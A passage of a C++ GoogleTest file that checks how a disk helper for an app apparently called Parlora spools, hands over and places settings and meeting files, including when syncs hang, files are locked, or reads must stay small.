    for (std::size_t i = 0; i < decoys.size(); ++i) EXPECT_EQ(fingerprintOf(decoys[i]), before[i]) << decoys[i];
    EXPECT_FALSE(fs::exists(home / ".config"));
}

namespace {

// What this process has read through the system's calls so far; nothing where the kernel does not count.
std::optional<std::uint64_t> bytesReadSoFar()
{
    std::ifstream io("/proc/self/io");
    std::string name;
    std::uint64_t value = 0;
    while (io >> name >> value)
        if (name == "rchar:") return value;
    return std::nullopt;
}

} // namespace

// A start learns from the entries' headers alone whether the last run left work: the bytes of a large
// entry are read by the helper that places it, not by the program on its way up (which read every
// entry whole, and kept it for the run).
TEST(DiskHelper, AStartLearnsItsWorkFromTheEntriesHeadersAlone)
{
    SKIP_UNLESS_THE_DISK_HELPER_RUNS();
    if (!bytesReadSoFar()) GTEST_SKIP() << "this kernel does not count a process's reads (/proc/self/io)";
    testsupport::TempDir temp;
    const fs::path own = temp.path() / "data" / "Parlora";
    testsupport::TempDir runtime;
    const fs::path lock = runtime.path() / "parlora-saving.lock";
    const std::string transcript(32 << 20, 't');
    diskhelper::spoolFile(diskhelper::spoolFolder(lock), own / "Meetings" / "long.json", transcript, 0600);
    const std::uint64_t before = *bytesReadSoFar();
    ASSERT_TRUE(diskhelper::takeUp(lock, {own}));
    const std::uint64_t read = *bytesReadSoFar() - before;
    EXPECT_LT(read, std::uint64_t(1) << 20) << "the start read the entry's bytes";
    ASSERT_TRUE(testsupport::waitFor([&] { return !diskhelper::savingLockHeld(lock); }, 30s));
    EXPECT_EQ(fs::file_size(own / "Meetings" / "long.json"), transcript.size());
}

// Run 1 left the settings' state A in the spool, refused by the disk; run 2's quit handed over B,
// which its helper has put in place and syncs, on a disk whose syncs of that file hang; run 3 starts
// meanwhile. Neither its helper's take-up nor its own writer puts A over B: the newest entry of a file
// is the only one ever put in place, and A ends unplaced.
TEST(DiskHelper, AStartNeverPutsAnOlderEntryOverANewerOneAHelperStillSyncs)
{
    SKIP_UNLESS_THE_DISK_HELPER_RUNS();
    enum class Reader { helpersTakeUp, startsWriter };
    for (const Reader reader : {Reader::helpersTakeUp, Reader::startsWriter}) {
        SCOPED_TRACE(reader == Reader::helpersTakeUp ? "the helper's take-up" : "the start's writer");
        testsupport::FuseHangingFolder disk(testsupport::toolPath("hung_folder"), 0ms);
        if (!disk.available()) SKIP_UNLESS_CI("no FUSE test folder: " << disk.reason());
        const Files files(disk);
        const fs::path settingsFile = disk.source() / "config" / "defaults.json";
        diskhelper::spoolFile(diskhelper::spoolFolder(files.lock()), files.settings(), "A, Lauf 1", 0600, "file settings");
        disk.holdSyncs(settingsFile);
        ASSERT_EQ(inAProcessOfItsOwn([&] {
                      return diskhelper::handOver(files.settings(), "B, Lauf 2", 0600, files.lock(), "file settings") ? 0 : 5;
                  }, files.letGo()),
                  0);
        ASSERT_TRUE(testsupport::waitFor([&] {
            return disk.isSyncing(settingsFile) && !diskhelper::savingLockHeld(files.lock());
        }, 30s)) << "the helper never synced B: the case is not shown";
        ASSERT_EQ(files.settingsOnDisk(), "B, Lauf 2");

        // Run 3's start.
        if (reader == Reader::helpersTakeUp) {
            EXPECT_FALSE(diskhelper::takeUp(files.lock(), {disk.folder()})) << "the start takes up an older state";
        } else {
            // B alone, the helper's to put in place: the start shows it and writes nothing of it.
            const std::vector<diskhelper::SpooledFile> left = diskhelper::leftOver(files.lock(), {disk.folder()});
            ASSERT_EQ(left.size(), 1u);
            EXPECT_EQ(left[0].bytes, "B, Lauf 2") << "the start would show and write an older state";
            EXPECT_TRUE(left[0].held) << "the start's writer would put it in place again";
        }
        EXPECT_TRUE(testsupport::waitFor([&] { return !diskhelper::savingLockHeld(files.lock()); }, 30s));
        disk.releaseSyncs();
        EXPECT_TRUE(testsupport::waitFor([&] { return spooled(files.lock()) == 0; }, 30s)) << "what is synced stays in the spool";
        EXPECT_TRUE(testsupport::waitFor([&] { return disk.syncsBegun() == disk.syncsDone(); }, 30s));
        EXPECT_EQ(files.settingsOnDisk(), "B, Lauf 2");
    }
}

// A helper is killed before it placed anything; a start's writer takes up what the spool holds while
// another helper still holds a large older state of a file, of which a newer one waits: it reads the
// bytes only of the newest states, which it shows and puts in place.
TEST(DiskHelper, AStartsWriterReadsTheBytesOfTheNewestStatesAlone)
{
    if (!bytesReadSoFar()) GTEST_SKIP() << "this kernel does not count a process's reads (/proc/self/io)";
    testsupport::TempDir temp;
    const fs::path own = temp.path() / "data" / "Parlora";
    testsupport::TempDir runtime;
    const fs::path lock = runtime.path() / "parlora-saving.lock";
    const fs::path spool = diskhelper::spoolFolder(lock);
    const fs::path held = diskhelper::spoolFile(spool, own / "Meetings" / "long.json", std::string(32 << 20, 't'), 0600);
    diskhelper::spoolFile(spool, own / "Meetings" / "long.json", "{\"kurz\": true}", 0600);
    diskhelper::spoolFile(spool, own / "config" / "defaults.json", "{}", 0600);
    // As a helper holds the entry it syncs.
    const int holder = ::open(held.c_str(), O_RDONLY | O_CLOEXEC);
    ASSERT_GE(holder, 0);
    ASSERT_EQ(::flock(holder, LOCK_EX), 0);
    const std::uint64_t before = *bytesReadSoFar();
    const std::vector<diskhelper::SpooledFile> left = diskhelper::leftOver(lock, {own});
    const std::uint64_t read = *bytesReadSoFar() - before;
    ::close(holder);
    ASSERT_EQ(left.size(), 2u);
    EXPECT_EQ(left[0].bytes, "{\"kurz\": true}");
    EXPECT_EQ(left[1].bytes, "{}");
    EXPECT_LT(read, std::uint64_t(1) << 20) << "the start read the held older entry's bytes";
    EXPECT_TRUE(fs::exists(held)) << "an older entry a helper holds is its own to end";
}

// Run 1's helper placed a setting and holds its entry while the disk holds the file's sync; the
// runtime folder's contents are removed meanwhile (the end of the person's last session). Run 2's
// quit keeps a newer setting in a spool made anew: its entry comes after the old helper's (sequences
// never start again), and, should it have that entry's very name, the old helper, once its sync
// returns, ends only the entry it holds, never the one that took its name. The next start puts run
// 2's setting in place.
TEST(DiskHelper, AHelperThatOutlivedItsSpoolEndsOnlyTheEntryItHolds)
{
    SKIP_UNLESS_THE_DISK_HELPER_RUNS();
    testsupport::FuseHangingFolder disk(testsupport::toolPath("hung_folder"), 0ms);
    if (!disk.available()) SKIP_UNLESS_CI("no FUSE test folder: " << disk.reason());
    const Files files(disk);
    const fs::path settingsFile = disk.source() / "config" / "defaults.json";
    const fs::path spool = diskhelper::spoolFolder(files.lock());
    disk.holdSyncs(settingsFile);
    ASSERT_EQ(inAProcessOfItsOwn([&] {
                  return diskhelper::handOver(files.settings(), "an, Lauf 1", 0600, files.lock(), "file settings") ? 0 : 5;
              }, files.letGo()),
              0);
    ASSERT_TRUE(testsupport::waitFor([&] { return disk.isSyncing(settingsFile) && !diskhelper::savingLockHeld(files.lock()); }, 30s))
        << "the helper never synced the setting: the case is not shown";
    const std::vector<diskhelper::SpooledFile> held = diskhelper::readSpool(spool, nullptr, true);
    ASSERT_EQ(held.size(), 1u);
    ASSERT_EQ(diskhelper::lifeOf(held[0].entry), diskhelper::EntryLife::held);
    const std::vector<pid_t> helpers = testsupport::holdersOf(held[0].entry);
    ASSERT_EQ(helpers.size(), 1u);

    // The runtime folder's contents go; run 2 keeps its setting in a new spool.
    for (const auto& entry : fs::directory_iterator(files.runtime.path())) fs::remove_all(entry.path());
    const fs::path next = diskhelper::spoolFile(spool, files.settings(), "aus, Lauf 2", 0600, "file settings");
    const std::optional<diskhelper::SpooledFile> written = diskhelper::readSpooled(next);
    ASSERT_TRUE(written);
    EXPECT_GT(written->sequence, held[0].sequence) << "the new spool gives again a sequence the old helper holds";
    if (next != held[0].entry) fs::rename(next, held[0].entry);

    disk.releaseSyncs();
    ASSERT_TRUE(testsupport::waitFor([&] { return !fs::exists(fs::path("/proc") / std::to_string(helpers.front())); }, 30s))
        << "run 1's helper never ended";
    const std::vector<diskhelper::SpooledFile> left = diskhelper::leftOver(files.lock(), {disk.folder()});
    ASSERT_EQ(left.size(), 1u) << "the old helper removed run 2's entry";
    EXPECT_EQ(left[0].bytes, "aus, Lauf 2");
}

// A helper of an earlier run still holds a track's lock (its disk stalls in that track's write) when
// the quit hands the track's last bytes to the helper with the same lock: the helper says no within a
// few seconds rather than wait for that lock with every later request behind it, the quit hears it
// within its bound, and a sync asked for next is answered.
TEST(DiskHelper, AWriteWhoseTrackAnotherHelperHoldsIsRefusedInTimeAndHoldsUpNoOtherRequest)
{
    SKIP_UNLESS_THE_DISK_HELPER_RUNS();
    testsupport::TempDir temp;
    const fs::path track = temp.path() / "mic.wav";
    const fs::path lock = temp.path() / "mic.wav.writing";
    testsupport::writeFile(track, "RIFF");
    const int holder = ::open(lock.c_str(), O_RDWR | O_CREAT | O_CLOEXEC, 0600);
    ASSERT_GE(holder, 0);
    ASSERT_EQ(::flock(holder, LOCK_EX), 0);
    const auto began = std::chrono::steady_clock::now();
    const int run = inAProcessOfItsOwn([&] {
        const int fd = ::open(track.c_str(), O_RDWR | O_CLOEXEC);
        if (fd < 0) return 3;
        if (diskhelper::writeAt(::dup(fd), 4, "die letzten Sekunden", lock)) return 4;
        const std::optional<int> synced = diskhelper::sync(fd, false);
        return synced && *synced == 0 ? 0 : 5;
    }, {}, 60s);
    const double seconds = std::chrono::duration<double>(std::chrono::steady_clock::now() - began).count();
    ::close(holder);
    EXPECT_EQ(run, 0) << "-1: the quit waited for the helper's answer without end; 4: taken without its lock; 5: the sync behind it unanswered";
    EXPECT_LT(seconds, 30.0);
    EXPECT_EQ(testsupport::readFile(track), "RIFF") << "written without the track's lock";
}

// The helper holds the meeting's older state, its file not put in place yet (the folder holds what goes
// into it while it syncs), when a newer entry of that file comes into the spool: its look right before
// the rename finds it no longer the newest, and it never puts it in place; the next start puts the
// newer one there.
TEST(DiskHelper, AHelperLooksRightBeforeItsRenameAndNeverPlacesAnEntryANewerOneFollowed)
{
    SKIP_UNLESS_THE_DISK_HELPER_RUNS();
    testsupport::FuseHangingFolder disk(testsupport::toolPath("hung_folder"), 0ms);
    if (!disk.available()) SKIP_UNLESS_CI("no FUSE test folder: " << disk.reason());
    const Files files(disk);
    disk.holdSyncs(disk.source() / "Meetings");
    ASSERT_EQ(inAProcessOfItsOwn([&] {
                  std::thread([&] { [[maybe_unused]] const auto synced = platform::syncFolder(disk.folder() / "Meetings"); }).detach();
                  if (!testsupport::waitFor([&] { return disk.syncsBegun() >= 1; }, 60s)) return 4;
                  return diskhelper::handOver(files.meeting(), "Alter Stand", 0600, files.lock(), "meeting A", "meeting A") ? 0 : 5;
              }, files.letGo()),
              0);
    ASSERT_TRUE(diskhelper::savingLockHeld(files.lock()));
    // As the next run's writer journals its change.
    diskhelper::spoolFile(diskhelper::spoolFolder(files.lock()), files.meeting(), "Neuer Stand", 0600, "meeting A", "meeting A");
    disk.releaseSyncs();
    ASSERT_TRUE(testsupport::waitFor([&] { return !diskhelper::savingLockHeld(files.lock()); }, 30s));
    ASSERT_TRUE(testsupport::waitFor([&] { return disk.syncsBegun() == disk.syncsDone(); }, 30s));
    EXPECT_EQ(files.meetingOnDisk(), "Alter Titel") << "the helper put in place a state a newer one followed";
    EXPECT_TRUE(temporariesIn(disk.source() / "Meetings").empty());

    ASSERT_TRUE(diskhelper::takeUp(files.lock(), {disk.folder()}));
    EXPECT_TRUE(testsupport::waitFor([&] { return !diskhelper::savingLockHeld(files.lock()); }, 30s));
    EXPECT_EQ(files.meetingOnDisk(), "Neuer Stand");
    EXPECT_TRUE(testsupport::waitFor([&] { return spooled(files.lock()) == 0; }, 30s));
}
